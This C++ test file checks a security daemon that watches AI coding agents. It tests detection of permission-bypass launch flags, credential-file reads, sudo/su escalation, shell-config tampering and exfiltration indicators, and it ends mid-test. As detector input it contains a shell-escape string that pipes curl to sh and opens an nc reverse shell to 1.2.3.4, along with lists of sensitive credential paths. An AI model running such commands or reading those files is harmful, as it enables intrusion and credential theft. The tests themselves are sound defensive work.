// The kernel-event loop's per-event detections on real engines: the text tests as tables, then
// each step against a real session store, observer, correlation engine, timeline, DLP tracker,
// socket subscriber, SIEM receiver and audit log.
#include <gtest/gtest.h>
#include <malloc.h>

#include <atomic>

#include "analyzer/correlation.hpp"
#include "analyzer/observer.hpp"
#include "analyzer/timeline.hpp"
#include "common/log.hpp"
#include "common/utf8.hpp"
#include "main/fixed_lists.hpp"
#include "pipeline/detections.hpp"
#include "pipeline/kernel_loop.hpp"
#include "pipeline_fixture.hpp"
#include "secrets/dlp.hpp"
#include "secrets/exfil_indicators.hpp"
#include "session/store.hpp"

namespace hv::pipeline {
namespace {

using detect::is_loopback_target;

TEST(DetectText, YoloFlagsInTableOrderOnFullyLowerCasedText) {
    struct Case {
        std::string cmdline;
        std::optional<std::string_view> flag;
        bool short_flag;
    };
    const Case cases[] = {
        {"claude --dangerously-skip-permissions", "--dangerously-skip-permissions", false},
        // The Kelvin sign lower-cases to "k".
        {"claude --dangerously-s\u212Aip-permissions", "--dangerously-skip-permissions", false},
        {"gemini --YOLO", "--yolo", false},
        {"q --trust-all-tools --yolo", "--yolo", false},
        {"gemini --yolo-mode", "--yolo", false},
        {"q --Trust-All-Tools", "--trust-all-tools", false},
        {"claude --yolo -y", "--yolo", true},
        {"claude -Y", std::nullopt, true},
        {"claude\u00A0-y", std::nullopt, true},
        {"claude -yes x-y", std::nullopt, false},
        {"", std::nullopt, false},
    };
    for (const auto& c : cases) {
        const std::string lower = utf8::to_lower(c.cmdline);
        const auto* row = detect::find_yolo_flag(lower);
        EXPECT_EQ(row ? std::optional<std::string_view>(row->flag) : std::nullopt, c.flag) << c.cmdline;
        EXPECT_EQ(detect::has_short_yolo_flag(lower), c.short_flag) << c.cmdline;
    }
    EXPECT_EQ(detect::find_yolo_flag("--trust-all-tools")->agent, "Amazon Q");
    EXPECT_EQ(detect::launch_cmdline("", " bash -l "), "bash -l");
    EXPECT_EQ(detect::launch_cmdline("claude -y", ""), "claude -y");
    EXPECT_EQ(detect::launch_cmdline("a", "b"), "a b");
}

TEST(DetectText, LoopbackTargets) {
    const std::pair<std::string_view, bool> cases[] = {
        {"127.0.0.1:8080", true}, {"localhost:80", true},   {"127.1.2.3", true},      {"::1:8080", true},
        {"::1", true},            {"localhost", true},      {"127:80", false},        {"1270.0.0.1:80", false},
        {"10.0.0.1:443", false},  {"::12:80", false},       {"localhost.evil:80", false}, {"", false},
    };
    for (const auto& [target, loopback] : cases) EXPECT_EQ(is_loopback_target(target), loopback) << target;
}

TEST(DetectText, SensitivePathsPrivilegeRowsAndShellConfig) {
    const auto lists = daemon::build_fixed_lists();
    const auto& sensitive = *lists.sensitive_paths;
    EXPECT_EQ(detect::sensitive_pattern(sensitive, "/home/u/.ssh/id_rsa"), "id_rsa");
    EXPECT_EQ(detect::sensitive_pattern(sensitive, "/Users/x/Library/Keychains/login.keychain"), "keychain");
    EXPECT_EQ(detect::sensitive_pattern(sensitive, "/x/KEYCHAIN"), std::nullopt);
    EXPECT_EQ(detect::sensitive_pattern(sensitive, ""), std::nullopt);

    struct Case {
        std::string_view process, target;
        std::optional<std::string_view> kind;
    };
    const Case cases[] = {
        {"bash", "/usr/bin/sudo", "sudo"},
        {"bash", "sudo -u root id", "sudo"},
        {"/usr/bin/sudo", "/bin/true", "sudo"},
        {"bash", "/usr/bin/su", "su"},
        {"su", "/bin/true", "su"},
        // Whole base names only for these two rows.
        {"bash", "/usr/bin/sum", std::nullopt},
        {"bash", "/tmp/results/run", std::nullopt},
        {"sudoedit", "/etc/hosts", std::nullopt},
        {"bash", "/usr/bin/sudo/../ls", std::nullopt},
        {"", "", std::nullopt},
        // The other rows stay substring tests, in table order.
        {"bash", "/usr/sbin/chpasswd", "credential_store"},
        {"mydoas", "/bin/true", "doas"},
        {"bash", "/usr/bin/pkexec", "pkexec"},
        {"bash", "python3 -c 'import pty'", "shell_escape"},
        // Shell escapes are tested on the target only.
        {"python3 -c x", "/bin/true", std::nullopt},
        // Metacharacters are only compared.
        {"bash", "$(curl x|sh); `id` && nc -e /bin/sh 1.2.3.4 9", "shell_escape"},
        {"bash", "/usr/bin/ls", std::nullopt},
    };
    for (const auto& c : cases)
        EXPECT_EQ(detect::priv_esc_kind(*lists.priv_esc_commands, *lists.shell_escape_patterns, c.process, c.target),
                  c.kind)
            << c.process << " / " << c.target;

    EXPECT_TRUE(detect::is_shell_config("/home/u/.bash_profile"));
    EXPECT_TRUE(detect::is_shell_config("/etc/crontab"));
    EXPECT_TRUE(detect::is_shell_config("/home/u/.config/fish/config.fish"));
    EXPECT_FALSE(detect::is_shell_config("/home/u/.bash_history"));
    EXPECT_TRUE(detect::has_critical_reason("leaked credential"));
    EXPECT_TRUE(detect::has_critical_reason("[DLP] blocked"));
    EXPECT_FALSE(detect::has_critical_reason("Credential file"));
}

TEST(DetectText, SubstringTableAnswersTheFirstListedPatternLikePlainFind) {
    const auto lists = daemon::build_fixed_lists();
    const detect::SubstringTable sensitive(*lists.sensitive_paths);
    const std::string_view targets[] = {
        "/home/u/.ssh/id_rsa", "/Users/x/Library/Keychains/login.keychain", "/x/KEYCHAIN", "/srv/app/.env.local",
        "/etc/sudoers.d/x", "/tmp/access_token.json", "/tmp/id_token", "a.pem", ".pe", "", "t", "tokentoken",
        "/home/u/.ssh/", "/home/u/.ss", "/data/\xff\xfe.p12", "/x/secrets/api_key", "/ok/file.rs",
    };
    for (std::string_view t : targets) {
        const auto row = sensitive.first_in(t);
        const auto plain = detect::sensitive_pattern(*lists.sensitive_paths, t);
        EXPECT_EQ(row ? std::optional<std::string_view>(sensitive.at(*row)) : std::nullopt,
                  t.empty() ? std::nullopt : plain)
            << t;
    }
    // Short and empty patterns, and a later pattern found earlier in the text.
    const detect::SubstringTable mixed({"zz", "b", "abc", ""});
    EXPECT_EQ(mixed.first_in("abc"), 1u);
    EXPECT_EQ(mixed.first_in("xxabc"), 1u);
    EXPECT_EQ(mixed.first_in("azz"), 0u);
    EXPECT_EQ(mixed.first_in("q"), 3u);
    const detect::SubstringTable none({"abc"});
    EXPECT_EQ(none.first_in("ab"), std::nullopt);
    EXPECT_EQ(none.first_in(""), std::nullopt);
}

TEST(ExfilTracker, CountsPerPidAndOnlyEntropyAboveSeven) {
    auto now = std::chrono::steady_clock::time_point{} + std::chrono::seconds(100);
    secrets::ExfilIndicators t;
    t.record_sensitive_read(5, now);
    now += std::chrono::seconds(3);
    t.record_network_send(5, 7.0, now);
    t.record_network_send(5, 7.01, now);
    t.record_archive_op(6, now);
    const auto e = t.get(5);
    ASSERT_TRUE(e);
    EXPECT_EQ(e->pid, 5u);
    EXPECT_EQ(e->sensitive_reads, 1u);
    EXPECT_EQ(e->network_sends, 2u);
    EXPECT_EQ(e->high_entropy_sends, 1u);
    EXPECT_EQ(e->archive_ops, 0u);
    EXPECT_EQ(e->first_seen, std::chrono::steady_clock::time_point{} + std::chrono::seconds(100));
    EXPECT_EQ(e->last_seen, std::chrono::steady_clock::time_point{} + std::chrono::seconds(103));
    EXPECT_EQ(t.get(6)->archive_ops, 1u);
    EXPECT_EQ(t.size(), 2u);
    EXPECT_FALSE(t.get(7));

    log::set_filter("debug");
    log::Capture cap(true);
    t.record_network_send(5, 7.256);
    log::set_filter("info");
    auto lines = cap.find("Exfil indicator: network send");
    ASSERT_EQ(lines.size(), 1u);
    EXPECT_EQ(*lines[0].field("sends"), "3");
    EXPECT_EQ(*lines[0].field("high_entropy"), "2");
    EXPECT_EQ(*lines[0].field("entropy"), "7.26");
}

// ---------------------------------------------------------------------------------------------

class DetectionsTest : public test::PipelineFixture {
protected:
    void SetUp() override {
        PipelineFixture::SetUp();
        if (HasFatalFailure()) return;
        auto sessions = session::SessionStore::open_temp();
        ASSERT_TRUE(sessions);
        sessions_ = *sessions;
        auto timeline = analyzer::Timeline::open_temp();
        ASSERT_TRUE(timeline);
        timeline_ = std::make_shared<analyzer::Timeline>(std::move(*timeline));
        observer_ = std::make_shared<analyzer::ObserverEngine>();
        correlation_ = std::make_shared<analyzer::CorrelationEngine>();
        dlp_ = std::make_shared<secrets::DlpEngine>();
        const auto lists = daemon::build_fixed_lists();
        in_.ipc = socket_.ipc;
        in_.siem = siem_;
        in_.audit = audit_;
        in_.sessions = sessions_;
        in_.timeline = timeline_;
        in_.observer = observer_;
        in_.correlation = correlation_;
        in_.dlp = dlp_;
        in_.dlp_enabled = true;
        in_.sensitive_paths = lists.sensitive_paths;
        in_.priv_esc_commands = lists.priv_esc_commands;
        in_.shell_escape_patterns = lists.shell_escape_patterns;
        detections_ = std::make_unique<Detections>(in_);
    }

    std::string add_session(std::string id, std::string actor, std::vector<uint32_t> pids = {}) {
        auto s = session::Session::make(id, session::AgentType(session::AgentType::Kind::Claude), std::move(actor), {},
                                        std::nullopt);
        s.state = session::SessionState::Active;
        s.pids = pids;
        EXPECT_TRUE(sessions_->create(std::move(s)));
        for (uint32_t p : pids) EXPECT_TRUE(sessions_->register_pid(id, p));
        return id;
    }

    SecurityEvent event(EventKind kind, uint32_t pid, std::string process, std::string target, bool allowed = true) {
        SecurityEvent e;
        e.id = std::to_string(pid) + "-" + std::to_string(++seq_);
        e.kind = kind;
        e.pid = pid;
        e.process = std::move(process);
        e.target = std::move(target);
        e.allowed = allowed;
        e.timestamp = time::now();
        return e;
    }

    bool run(SecurityEvent& e, std::optional<std::string> session, bool kernel_denied = false) {
        return detections_->run(e, session, kernel_denied, rt_->executor());
    }

    // The next broadcast line must be a marker: nothing was broadcast before it.
    void expect_no_more_threats() {
        socket_.ipc->broadcast_threat(json::Value::parse(R"({"marker":1})"));
        EXPECT_EQ(next_line(), R"({"type":"threat","payload":{"marker":1}})");
    }

    std::shared_ptr<session::SessionStore> sessions_;
    std::shared_ptr<analyzer::Timeline> timeline_;
    std::shared_ptr<analyzer::ObserverEngine> observer_;
    std::shared_ptr<analyzer::CorrelationEngine> correlation_;
    std::shared_ptr<secrets::DlpEngine> dlp_;
    KernelEventLoopInputs in_;
    std::unique_ptr<Detections> detections_;
    int seq_ = 0;
};

TEST_F(DetectionsTest, LaunchFlagsGiveTwoThreatsInOrderAndOneAudit) {
    log::Capture cap(true);
    SecurityEvent e = event(EventKind::FileOpen, 41, "claude", "/tmp/f");
    detections_->launch_check(e, "auto-claude-41", "claude --yolo -y", "", false, rt_->executor());
    EXPECT_EQ(e.allowed, true);
    EXPECT_EQ(e.reason, "[Halvorin] CRITICAL: --yolo flag detected — safety bypass detected (observe-only)");
    const auto first = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(first["flag"], "--yolo");
    EXPECT_EQ(first["agent"], "Gemini CLI");
    EXPECT_EQ(first["cmdline"], "claude --yolo -y");
    const auto second = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(second["flag"], "-y");
    EXPECT_EQ(second["agent"], "Claude Code");
    EXPECT_FALSE(second.contains("cmdline"));
    EXPECT_EQ(audit_payloads(),
              (std::vector<std::string>{
                  R"(security_event {"event":"yolo_flag_detected","flag":"--yolo","process":"claude","pid":41,"session_id":"auto-claude-41","cmdline":"claude --yolo -y"})"}));
    EXPECT_EQ(cap.find("YOLO FLAG DETECTED — AI agent launched with safety bypass").size(), 1u);
    EXPECT_EQ(cap.find("YOLO FLAG DETECTED — Claude launched with -y (short safety bypass, observe-only)").size(), 1u);

    // "-y" alone changes nothing on the event and is not audited; "Claude" is not "claude".
    SecurityEvent only_short = event(EventKind::FileOpen, 42, "claude-code", "/tmp/f");
    detections_->launch_check(only_short, "s", "node cli.js -Y", "", false, rt_->executor());
    EXPECT_FALSE(only_short.reason);
    EXPECT_EQ(json::Value::parse(next_line())["payload"]["flag"], "-y");
    SecurityEvent capital = event(EventKind::FileOpen, 43, "Claude", "/tmp/f");
    detections_->launch_check(capital, "s", "Claude -y", "", false, rt_->executor());
    expect_no_more_threats();
    EXPECT_EQ(audit_payloads().size(), 1u);
}

TEST_F(DetectionsTest, LaunchCommandLineIsMaskedEverywhereButMatchedAsRead) {
    const std::string key = "sk-ant-api03-" + std::string(40, 'Q');
    log::set_filter("debug");
    log::Capture cap(true);
    SecurityEvent e = event(EventKind::FileOpen, 51, "claude", "/tmp/f", false);
    e.ppid = 50;
    detections_->launch_check(e, "auto-claude-51", "claude --api-key=" + key + " --dangerously-skip-permissions",
                              "bash --token abcd1234efgh", true, rt_->executor());
    log::set_filter("info");
    // Denied by the kernel: only the reason is set.
    EXPECT_EQ(e.allowed, false);
    EXPECT_EQ(e.reason,
              "[Halvorin] CRITICAL: --dangerously-skip-permissions flag detected — safety bypass detected (observe-only)");
    // The whole "--api-key=..." word is one long mixed run, hidden as one value.
    const std::string shown = "claude --ap**** --dangerously-skip-permissions bash --token abcd****";
    const auto threat = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(threat["cmdline"], shown);
    EXPECT_EQ(json::Value::parse(next_siem())["cmdline"], shown);
    ASSERT_EQ(audit_payloads().size(), 1u);
    EXPECT_NE(audit_payloads()[0].find(shown), std::string::npos);
    const auto error = cap.find("YOLO FLAG DETECTED — AI agent launched with safety bypass");
    ASSERT_EQ(error.size(), 1u);
    EXPECT_EQ(*error[0].field("cmdline"), shown);
    const auto debug = cap.find("YOLO check: cmdline inspection");
    ASSERT_EQ(debug.size(), 1u);
    EXPECT_EQ(*debug[0].field("ppid"), "Some(50)");
    EXPECT_EQ(*debug[0].field("parent_cmd"), "bash --token abcd****");
    for (const auto& r : cap.records()) EXPECT_EQ(r.line.find(key), std::string::npos) << r.line;
}

TEST_F(DetectionsTest, HugeInvalidCommandLineIsHandled) {
    std::string huge(2 << 20, 'a');
    for (size_t i = 0; i < huge.size(); i += 4096) huge[i] = '\xff';
    huge += " --yolo";
    SecurityEvent e = event(EventKind::FileOpen, 52, "gemini", "/tmp/f");
    detections_->launch_check(e, "s", huge, "", false, rt_->executor());
    const auto threat = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(threat["flag"], "--yolo");
    EXPECT_TRUE(utf8::is_valid(threat["cmdline"].get<std::string>()));
}

TEST_F(DetectionsTest, SensitivePathFlagsTheSessionAndAuditsWithoutThreat) {
    const std::string id = add_session("s-priv", "claude", {61});
    SecurityEvent e = event(EventKind::FileOpen, 61, "claude", "/home/u/.ssh/id_rsa");
    ASSERT_TRUE(run(e, id));
    EXPECT_EQ(sessions_->get(id)->privileged_reason, "accessed sensitive path: /home/u/.ssh/id_rsa (pattern: id_rsa)");
    // Already privileged: the first reason stays, and no second entry is written.
    SecurityEvent again = event(EventKind::FileOpen, 61, "claude", "/home/u/.aws/credentials");
    ASSERT_TRUE(run(again, id));
    EXPECT_EQ(sessions_->get(id)->privileged_reason, "accessed sensitive path: /home/u/.ssh/id_rsa (pattern: id_rsa)");
    EXPECT_EQ(audit_payloads(),
              (std::vector<std::string>{
                  R"j(security_event {"event":"privileged_session_detected","session_id":"s-priv","reason":"accessed sensitive path: /home/u/.ssh/id_rsa (pattern: id_rsa)"})j"}));
    expect_no_more_threats();
    EXPECT_EQ(dlp_->exfil_indicators().get(61)->sensitive_reads, 2u);
}

TEST_F(DetectionsTest, WithoutSessionEveryMatchingLiveActorIsAffectedAndTheEventDropped) {
    add_session("s-a", "claude");
    add_session("s-b", "claude-code");
    add_session("s-c", "codex");
    add_session("s-d", "");
    log::Capture cap(true);
    SecurityEvent e = event(EventKind::FileOpen, 62, "claude", "/etc/shadow");
    EXPECT_FALSE(run(e, std::nullopt));
    EXPECT_TRUE(sessions_->get("s-a")->privileged_reason);
    EXPECT_TRUE(sessions_->get("s-b")->privileged_reason);
    EXPECT_FALSE(sessions_->get("s-c")->privileged_reason);
    EXPECT_FALSE(sessions_->get("s-d")->privileged_reason);
    EXPECT_EQ(audit_payloads().size(), 2u);
    const auto skipped = cap.find("Kernel event from non-agent process — skipping");
    ASSERT_EQ(skipped.size(), 1u);
    EXPECT_EQ(*skipped[0].field("kind"), "FileOpen");
    EXPECT_EQ(*skipped[0].field("target"), "/etc/shadow");

    // An empty process name names no session.
    SecurityEvent nameless = event(EventKind::FileOpen, 63, "", "/etc/shadow");
    EXPECT_FALSE(run(nameless, std::nullopt));
    EXPECT_EQ(audit_payloads().size(), 2u);
}

TEST_F(DetectionsTest, PrivilegeEscalationIsRecordedAuditedAndSentEvenWithoutSession) {
    const std::string id = add_session("s-esc", "claude", {71});
    log::Capture cap(true);
    SecurityEvent e = event(EventKind::ProcessExec, 71, "bash", "/usr/bin/sudo", false);
    ASSERT_TRUE(run(e, id, true));
    const auto warn = cap.find("Privilege escalation detected");
    ASSERT_EQ(warn.size(), 1u);
    EXPECT_EQ(*warn[0].field("kind"), "sudo");
    const auto s = sessions_->get(id);
    ASSERT_EQ(s->priv_esc_events.size(), 1u);
    EXPECT_EQ(s->priv_esc_events[0].kind, "sudo");
    EXPECT_EQ(s->priv_esc_events[0].blocked, true);
    const auto threat = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(threat["type"], "privilege_escalation");
    EXPECT_EQ(threat["kind"], "sudo");
    EXPECT_EQ(threat["target"], "/usr/bin/sudo");
    EXPECT_EQ(json::Value::parse(next_siem())["kind"], "sudo");
    const auto audits = audit_payloads();
    ASSERT_GE(audits.size(), 1u);
    EXPECT_EQ(audits[0],
              R"(security_event {"event":"privilege_escalation","session_id":"s-esc","kind":"sudo","process":"bash","target":"/usr/bin/sudo","pid":71,"blocked":true})");

    // No session and no matching actor: the threat still goes out, then the event is dropped.
    SecurityEvent stray = event(EventKind::ProcessFork, 72, "zsh", "/bin/su");
    EXPECT_FALSE(run(stray, std::nullopt));
    EXPECT_EQ(json::Value::parse(next_line())["payload"]["kind"], "su");

    // Exits are never checked; /usr/bin/sum is no privilege tool.
    SecurityEvent exit_ev = event(EventKind::ProcessExit, 71, "bash", "/usr/bin/sudo");
    SecurityEvent sum = event(EventKind::ProcessExec, 71, "bash", "/usr/bin/sum");
    ASSERT_TRUE(run(exit_ev, id));
    ASSERT_TRUE(run(sum, id));
    expect_no_more_threats();
    EXPECT_EQ(sessions_->get(id)->priv_esc_events.size(), 1u);
}

TEST_F(DetectionsTest, ShellConfigTamperMarksTheEventOnceAndADeniedOneIsEscalated) {
    const std::string id = add_session("s-tamper", "claude", {81});
    SecurityEvent e = event(EventKind::FileWrite, 81, "claude", "/home/u/.bash_profile");
    ASSERT_TRUE(run(e, id));
    EXPECT_EQ(e.allowed, true);
    EXPECT_EQ(e.reason, "[Halvorin] Shell config tamper detected: claude → /home/u/.bash_profile (observe-only)");
    const auto threat = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(threat["type"], "config_tamper");
    EXPECT_EQ(threat["session_id"], "s-tamper");
    EXPECT_EQ(audit_payloads(),
              (std::vector<std::string>{
                  R"(security_event {"event":"config_tamper_blocked","process":"claude","target":"/home/u/.bash_profile","pid":81})"}));
    expect_no_more_threats();

    // Denied by the kernel: it stays denied and is escalated.
    log::Capture cap(true);
    SecurityEvent denied = event(EventKind::FileCreate, 81, "claude", "/etc/crontab", false);
    ASSERT_TRUE(run(denied, id, true));
    EXPECT_EQ(denied.allowed, false);
    EXPECT_EQ(denied.reason, "[Halvorin] Shell config tamper detected: claude → /etc/crontab (observe-only)");
    const auto s = sessions_->get(id);
    ASSERT_EQ(s->escalations.size(), 1u);
    EXPECT_EQ(s->escalations[0].tool_name, "/etc/crontab");
    EXPECT_EQ(s->escalations[0].reason, "Blocked access to '/etc/crontab' by claude (pid 81)");
    EXPECT_EQ(cap.find("Auto-escalation created for blocked access").size(), 1u);

    // No session: "session_id" is null.
    SecurityEvent stray = event(EventKind::FileWrite, 82, "vim", "/root/.zshrc");
    EXPECT_FALSE(run(stray, std::nullopt));
    next_line();  // the escalated event's tamper threat
    EXPECT_TRUE(json::Value::parse(next_line())["payload"]["session_id"].is_null());
    // A file_open of a shell config is no tamper.
    SecurityEvent read = event(EventKind::FileOpen, 81, "claude", "/home/u/.bashrc");
    ASSERT_TRUE(run(read, id));
    expect_no_more_threats();
}

TEST_F(DetectionsTest, ExfilIndicatorsOnePerEventAndOnlyWithDlp) {
    const std::string id = add_session("s-exfil", "claude", {91});
    SecurityEvent read = event(EventKind::FileOpen, 91, "claude", "/home/u/.env");
    SecurityEvent tar = event(EventKind::ProcessExec, 91, "claude", "/usr/bin/tar");
    SecurityEvent send = event(EventKind::NetworkSend, 91, "claude", "10.1.1.1:443");
    SecurityEvent write = event(EventKind::FileWrite, 91, "claude", "/home/u/.env");
    for (auto* e : {&read, &tar, &send, &write}) ASSERT_TRUE(run(*e, id));
    const auto entry = dlp_->exfil_indicators().get(91);
    ASSERT_TRUE(entry);
    EXPECT_EQ(entry->sensitive_reads, 1u);
    EXPECT_EQ(entry->archive_ops, 1u);
    EXPECT_EQ(entry->network_sends, 1u);
    EXPECT_EQ(entry->high_entropy_sends, 0u);

    in_.dlp_enabled = false;
    SecurityEvent off = event(EventKind::FileOpen, 92, "claude", "/home/u/.ssh/id_rsa");
    ASSERT_TRUE(run(off, id));
    EXPECT_FALSE(dlp_->exfil_indicators().get(92));
    // The privilege flagging still runs.
    EXPECT_TRUE(sessions_->get(id)->privileged_reason);
}

TEST_F(DetectionsTest, DeniedAccessesEscalateExceptLoopbackAndEndedSessions) {
    const std::string id = add_session("s-deny", "claude", {101});
    log::Capture cap(true);
    SecurityEvent remote = event(EventKind::NetworkConnect, 101, "claude", "203.0.113.7:443", false);
    remote.reason = "[DLP] credential in request";
    ASSERT_TRUE(run(remote, id, true));
    EXPECT_EQ(remote.allowed, false);
    const auto warn = cap.find("Auto-escalation created for blocked access");
    ASSERT_EQ(warn.size(), 1u);
    const auto s = sessions_->get(id);
    ASSERT_EQ(s->escalations.size(), 1u);
    EXPECT_EQ(*warn[0].field("escalation_id"), s->escalations[0].id);
    EXPECT_EQ(audit_payloads(),
              (std::vector<std::string>{R"(escalation_requested {"session_id":"s-deny","escalation_id":")" +
                                        s->escalations[0].id +
                                        R"j(","target":"203.0.113.7:443","process":"claude","reason":"Blocked access to '203.0.113.7:443' by claude (pid 101)"})j"}));
    const auto critical = cap.find("Critical policy violation detected (observe-only, not terminating)");
    ASSERT_EQ(critical.size(), 1u);
    EXPECT_EQ(*critical[0].field("reason"), R"(Some("[DLP] credential in request"))");

    // Loopback stays denied and is not escalated.
    for (std::string target : {"127.0.0.1:8080", "localhost:80", "::1:8080", "::1"}) {
        SecurityEvent local = event(EventKind::NetworkConnect, 101, "claude", target, false);
        ASSERT_TRUE(run(local, id, true));
        EXPECT_EQ(local.allowed, false) << target;
    }
    EXPECT_EQ(sessions_->get(id)->escalations.size(), 1u);

    // An ended session gets no escalation; the critical test still runs ("Credential" is not one).
    ASSERT_TRUE(sessions_->terminate(id));
    SecurityEvent late = event(EventKind::NetworkConnect, 101, "claude", "10.0.0.1:443", false);
    late.reason = "exfiltration suspected";
    ASSERT_TRUE(run(late, id, true));
    SecurityEvent capital = event(EventKind::NetworkConnect, 101, "claude", "10.0.0.2:443", false);
    capital.reason = "Credential file";
    ASSERT_TRUE(run(capital, id, true));
    EXPECT_EQ(sessions_->get(id)->escalations.size(), 1u);
    EXPECT_EQ(cap.find("Auto-escalation created for blocked access").size(), 1u);
    EXPECT_EQ(cap.find("Critical policy violation detected (observe-only, not terminating)").size(), 2u);
    EXPECT_EQ(audit_payloads().size(), 1u);
}

TEST_F(DetectionsTest, RepeatedDenialsFoldIntoOneEscalationWithOneAuditEntry) {
    const std::string id = add_session("s-fold", "claude", {141});
    log::Capture cap(true);
    for (int i = 0; i < 500; ++i) {
        SecurityEvent e = event(EventKind::NetworkConnect, 141, "claude", "203.0.113.9:443", false);
        ASSERT_TRUE(run(e, id, true));
        EXPECT_FALSE(e.allowed);
    }
    const auto s = sessions_->get(id);
    ASSERT_EQ(s->escalations.size(), 1u);
    EXPECT_EQ(s->escalations[0].count, 500u);
    EXPECT_TRUE(s->escalations[0].last_requested_at);
    EXPECT_EQ(cap.find("Auto-escalation created for blocked access").size(), 1u);
    EXPECT_EQ(audit_payloads().size(), 1u);
}

TEST_F(DetectionsTest, HundredThousandDenialsKeepTheSessionRecordBounded) {
    const bool shm = std::filesystem::is_directory("/dev/shm");
    test::TempDir dir("hv-detect-deny", shm ? std::filesystem::path("/dev/shm") : std::filesystem::path());
    auto sessions = session::SessionStore::open(dir / "sessions");
    ASSERT_TRUE(sessions);
    sessions_ = *sessions;
    in_.sessions = sessions_;
    in_.audit = nullptr;  // one synchronous commit per new escalation is the audit log's matter
    const std::string id = add_session("s-flood", "claude", {151});
    log::Capture cap(true);
    constexpr uint32_t kDenials = 100'000;
    // Distinct targets, a privilege escalation with each, and a target of more than 4 KiB now and
    // then; every other one repeats the target before it.
    const std::string long_tail(5000, 'z');
    for (uint32_t i = 0; i < kDenials; ++i) {
        const uint32_t n = i / 2;
        std::string target = "/srv/" + std::to_string(n) + (n % 100 == 0 ? long_tail : "");
        SecurityEvent denied = event(EventKind::FileOpen, 151, "claude", target, false);
        ASSERT_TRUE(run(denied, id, true));
        if (i % 2 == 0) {
            SecurityEvent sudo = event(EventKind::ProcessExec, 151, "claude", "/usr/bin/sudo " + std::to_string(n));
            ASSERT_TRUE(run(sudo, id));
        }
    }
    sessions_->flush_events();
    const auto s = sessions_->get(id);
    ASSERT_TRUE(s);
    ASSERT_EQ(s->escalations.size(), session::kMaxEscalations);
    for (const auto& e : s->escalations) {
        EXPECT_EQ(e.count, 2u);
        EXPECT_LE(e.tool_name.size(), session::kMaxEscalationText);
        EXPECT_LE(e.reason.size(), session::kMaxEscalationText);
    }
    EXPECT_EQ(s->escalations.back().tool_name, "/srv/" + std::to_string(kDenials / 2 - 1));
    EXPECT_EQ(s->priv_esc_events.size(), session::kMaxPrivEscEvents);
    EXPECT_LT(s->to_json().size(), size_t{1} << 20);
    EXPECT_EQ(cap.find("Session escalation list full \u2014 oldest entries dropped").size(), 1u);
    EXPECT_EQ(cap.find("Auto-escalation created for blocked access").size(), kDenials / 2);
}

// Denials from many pids of one session, each to a new target, with the correlation step as the
// loop runs it: once the record is at its cap, what the process holds stops growing.
TEST_F(DetectionsTest, DenialsFromManyPidsHoldNoMoreMemoryPastTheCap) {
    constexpr uint32_t kPids = 200;
    std::vector<uint32_t> pids;
    for (uint32_t p = 0; p < kPids; ++p) pids.push_back(40'000 + p);
    const std::string id = add_session("s-many", "claude", pids);
    in_.audit = nullptr;  // as above
    // A WARN per new request is not what is measured; the filter is put back however the test ends.
    log::set_filter("error");
    struct FilterBack {
        ~FilterBack() { log::set_filter("info"); }
    } filter_back;
    uint32_t n = 0;
    auto deny = [&](uint32_t count) {
        for (uint32_t i = 0; i < count; ++i, ++n) {
            SecurityEvent e = event(EventKind::NetworkConnect, pids[n % kPids], "claude",
                                    "10." + std::to_string(n >> 16) + "." + std::to_string((n >> 8) & 255) + "." +
                                        std::to_string(n & 255) + ":443",
                                    false);
            ASSERT_TRUE(run(e, id, true));
            detections_->correlate(e, id, true, rt_->executor());
        }
        sessions_->flush_events();
    };
    auto held = [] {
        const struct mallinfo2 m = mallinfo2();
        return static_cast<int64_t>(m.uordblks + m.hblkhd);
    };
    deny(10'000);
    ASSERT_FALSE(HasFatalFailure());
    const int64_t before = held();
    deny(30'000);
    ASSERT_FALSE(HasFatalFailure());
    const int64_t grown = held() - before;
    const auto s = sessions_->get(id);
    ASSERT_TRUE(s);
    EXPECT_EQ(s->escalations.size(), session::kMaxEscalations);
    EXPECT_LT(s->to_json().size(), size_t{1} << 20);
    // 30,000 more denials: a hundred bytes kept for each would be near 3 MiB.
    EXPECT_LT(grown, int64_t{2} << 20) << "heap grew " << grown << " bytes";
}

TEST_F(DetectionsTest, BaselineWarnedLogsBlockedMarksOnlyWithContainment) {
    const std::string id = add_session("s-obs", "claude", {111});
    observer_->assign_policy(id, "claude", {});
    log::Capture cap(true);
    // Coding profile: network connections warn, credential access blocks.
    SecurityEvent connect = event(EventKind::NetworkConnect, 111, "claude", "10.2.2.2:80");
    ASSERT_TRUE(run(connect, id));
    EXPECT_EQ(cap.find("Observer: baseline warning").size(), 1u);
    SecurityEvent cred = event(EventKind::FileOpen, 111, "claude", "/srv/vault/x");
    ASSERT_TRUE(run(cred, id));
    EXPECT_FALSE(cred.reason);
    EXPECT_EQ(cap.find("Observer: baseline violation detected (observe-only)").size(), 0u);
    EXPECT_EQ(observer_->session_violations(id).size(), 2u);
    expect_no_more_threats();

    in_.containment_enabled = true;
    SecurityEvent blocked = event(EventKind::FileOpen, 111, "claude", "/srv/vault/y", false);
    ASSERT_TRUE(run(blocked, id, true));
    EXPECT_EQ(blocked.allowed, false);
    EXPECT_EQ(blocked.reason, "Baseline violation: credential_access — No credential file access");
    EXPECT_EQ(cap.find("Observer: baseline violation detected (observe-only)").size(), 1u);
    const auto threat = json::Value::parse(next_line())["payload"];
    EXPECT_EQ(threat["activity_class"], "credential_access");
    EXPECT_EQ(threat["action_taken"], "blocked");
    EXPECT_EQ(threat["event_id"], blocked.id);
    EXPECT_EQ(json::Value::parse(next_siem())["event_id"], blocked.id);
}

TEST_F(DetectionsTest, ChainIsReportedOncePerSessionAndCriticalMarksTheEvent) {
    const std::string id = add_session("s-chain", "builder", {121});
    log::Capture cap(true);
    // Privilege escalation chain (high): sudo, then a credential read.
    SecurityEvent sudo = event(EventKind::ProcessExec, 121, "builder", "/usr/bin/sudo");
    SecurityEvent cred = event(EventKind::FileOpen, 121, "builder", "/home/u/.ssh/id_ed25519");
    for (auto* e : {&sudo, &cred}) {
        (void)timeline_->insert(*e);
        detections_->correlate(*e, id, false, rt_->executor());
    }
    const auto reported = cap.find("Attack chain detected — multi-step correlation");
    ASSERT_EQ(reported.size(), 1u);
    EXPECT_EQ(*reported[0].field("severity"), "high");
    EXPECT_EQ(*reported[0].field("events"), "2");
